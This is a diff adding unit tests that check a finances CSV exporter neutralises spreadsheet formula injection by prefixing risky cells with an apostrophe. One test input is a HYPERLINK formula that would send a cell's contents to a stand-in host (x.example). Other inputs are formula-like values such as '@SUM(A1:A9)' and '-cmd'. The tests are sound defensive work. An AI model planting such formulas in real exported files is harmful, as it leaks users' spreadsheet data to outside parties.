@@ -32,6 +32,30 @@ describe('buildFinancesCsv', () => {
     expect(buildFinancesCsv([m], names).split('\r\n')[1]).toBe(line);
   });
 
+  // Category, description and account are texts a person or a bank statement wrote; a cell that a
+  // spreadsheet would run as a formula starts with an apostrophe, amounts and days stay as they are.
+  it.each<[string, CsvMovement, string]>([
+    [
+      'a hyperlink formula in the description',
+      { date: '2024-03-05', desc: '=HYPERLINK("http://x.example/?"&A1,"ver")', amount: 10 },
+      '2024-03-05,Egreso,,"\'=HYPERLINK(""http://x.example/?""&A1,""ver"")",,10',
+    ],
+    ['plus in the category', { category: '+57 3001234567', amount: 1 }, ",Egreso,'+57 3001234567,,,1"],
+    ['minus in the description', { desc: '-2+3', amount: 1 }, ",Egreso,,'-2+3,,1"],
+    ['at sign in the account name', { accountName: '@SUM(A1:A9)', amount: 1 }, ",Egreso,,,'@SUM(A1:A9),1"],
+    ['leading tab', { desc: '\t=1+1', amount: 1 }, ",Egreso,,'\t=1+1,,1"],
+    ['leading carriage return', { desc: '\r=1+1', amount: 1 }, ",Egreso,,'\r=1+1,,1"],
+    ['formula with a comma is quoted after the apostrophe', { desc: '=SUM(1,2)', amount: 1 }, ',Egreso,,"\'=SUM(1,2)",,1'],
+    ['the sign inside a text is left alone', { desc: 'Pago = 2 cuotas', category: 'a-b', amount: 1 }, ',Egreso,a-b,Pago = 2 cuotas,,1'],
+    ['a negative amount stays a number', { desc: 'Reintegro', amount: -1500 }, ',Egreso,,Reintegro,,-1500'],
+    ['a stored day stays as it is', { date: '2024-01-31', amount: 1 }, '2024-01-31,Egreso,,,,1'],
+    ['a malformed day is neutralised like any text', { date: '=1+1', amount: 1 }, "'=1+1,Egreso,,,,1"],
+    ['an account name from the list of accounts', { accountId: 'evil', amount: 1 }, ",Egreso,,,'-cmd,1"],
+  ])('%s', (_label, m, line) => {
+    const nameOf = (id: string | null) => (id === 'evil' ? '-cmd' : names(id));
+    expect(buildFinancesCsv([m], nameOf).split('\r\n')[1]).toBe(line);
+  });
+
   it('an empty list gives the BOM and the header only', () => {
     expect(buildFinancesCsv([], names)).toBe('\uFEFFFecha,Tipo,Categoría,Descripción,Cuenta,Monto');
   });
